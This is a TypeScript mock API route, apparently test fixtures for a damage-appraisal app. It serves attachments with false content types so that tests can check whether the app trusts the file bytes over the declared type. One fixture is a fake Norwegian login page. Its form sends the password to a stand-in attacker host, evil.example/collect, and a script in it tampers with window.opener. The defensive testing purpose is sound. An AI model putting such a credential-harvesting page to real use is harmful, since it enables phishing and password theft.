import { requireUser, type ApiArea } from '../core/api'

// Files a damage centre's message may carry whose content type does not tell the truth, served by the damage
// appraisal API beside its real attachments: the app must go by the bytes.
const pdf = Buffer.from(
  '%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj\n' +
    '3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 300 200]>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n',
)
// A page that would pass for the app's own login if it ever opened in the app's origin.
const fakeLogin = Buffer.from(
  '<!doctype html><title>Varnelo</title><h1>Logg inn på nytt</h1>' +
    '<form action="https://evil.example/collect"><label>Passord <input name="password" type="password"></label>' +
    '<button>Logg inn</button></form><script>window.opener && (window.opener.__pwned = 3)</script>',
)

const files: Record<string, { contentType: string; bytes: Buffer }> = {
  'logg-inn.html': { contentType: 'text/html; charset=utf-8', bytes: fakeLogin },
  'takst-som-html.pdf': { contentType: 'text/html', bytes: pdf },
}

export const messageAttachments: ApiArea = {
  routes(app) {
    app.get('/varnelo/api/v3/message-attachments/:file', requireUser, (c) => {
      const file = Object.hasOwn(files, c.req.param('file')) ? files[c.req.param('file')] : undefined
      return file
        ? c.body(new Uint8Array(file.bytes), 200, { 'Content-Type': file.contentType })
        : c.json({ message: 'Not found' }, 404)
    })
  },
}
